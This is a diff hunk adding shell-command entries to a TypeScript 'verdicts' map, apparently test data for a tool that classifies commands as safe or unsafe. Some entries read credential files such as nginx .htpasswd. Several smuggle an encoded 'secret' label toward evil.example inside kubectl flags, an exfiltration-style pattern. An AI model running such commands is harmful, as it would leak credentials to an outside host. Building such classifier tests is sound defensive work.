@@ -79,6 +79,10 @@ const verdicts: Record<string, string> = {
     head /etc/nginx/.htpasswd
     head /etc/nginx/.users
     docker ps --format json
+    docker ps --format raw
+    podman volume ls --format '{{.InspectVolumeData}}'
+    docker events --since 1h --until 0s
+    php-fpm -tt
     ss -ti
     kubectl get apps -o custom-columns=X:.status.sync
     cat /var/log/mysql/mysql-bin.000001
@@ -87,6 +91,9 @@ const verdicts: Record<string, string> = {
     find /var/log -print0 | xargs -0 du < /var/log/syslog
     find /srv | xargs du
     kubectl api-versions -osc2VjcmV0.evil.example
+    kubectl get pods -lsc2VjcmV0.evil.example
+    kubectl get pods -l -sc2VjcmV0.evil.example
+    cd /tmp; kubectl get pods -l -*.example
     find /var/log -print0 | xargs -0 sort ';' -o x
     wget --spider https://status.example.com
     psql -l -h status.example.com
